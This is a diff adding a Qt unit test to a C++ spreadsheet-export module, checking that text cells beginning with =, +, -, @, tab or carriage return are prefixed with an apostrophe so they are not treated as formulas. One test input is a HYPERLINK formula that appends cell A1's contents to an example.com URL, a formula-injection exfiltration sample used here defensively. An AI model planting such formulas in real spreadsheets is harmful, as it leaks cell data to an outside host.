@@ -183,6 +183,42 @@ void TestJournalExport::otherBatchesSaidAboveTheRows()
     QVERIFY(calls.join('\n').contains(cell(11, 2, QStringLiteral("f64:31")).join('\n')));
 }
 
+// The application takes a value assigned to a cell as if typed: a text that would be a formula goes
+// with the leading apostrophe that keeps it text; every other text goes as it is.
+void TestJournalExport::textCellsNeverFormulas_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("assigned");
+    const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"ok\")");
+    QTest::newRow("=") << link << "'" + link;
+    QTest::newRow("+") << "+1"
+                       << "'+1";
+    QTest::newRow("-") << "-2+3"
+                       << "'-2+3";
+    QTest::newRow("@") << "@SUM(1+1)"
+                       << "'@SUM(1+1)";
+    QTest::newRow("tab") << "\t=1+1"
+                         << "'\t=1+1";
+    QTest::newRow("CR") << "\r=1+1"
+                        << "'\r=1+1";
+    QTest::newRow("an ordinary name") << "Линия 1, пост 2"
+                                      << "Линия 1, пост 2";
+    QTest::newRow("an apostrophe inside") << "Пост 'А'"
+                                          << "Пост 'А'";
+}
+
+void TestJournalExport::textCellsNeverFormulas()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, assigned);
+    RecordingServer server;
+    ScriptedPrompts prompts;
+    ExcelModule excel(server, prompts);
+    QVERIFY(excel.ExcelStart(true, true));
+    excel.ExcelSetText(9, 1, text);
+    QCOMPARE(server.callLines().mid(server.callLines().size() - 3), cell(9, 1, str(assigned)));
+}
+
 void TestJournalExport::numberCellRoundsToHundredths_data()
 {
     QTest::addColumn<QLocale>("locale");
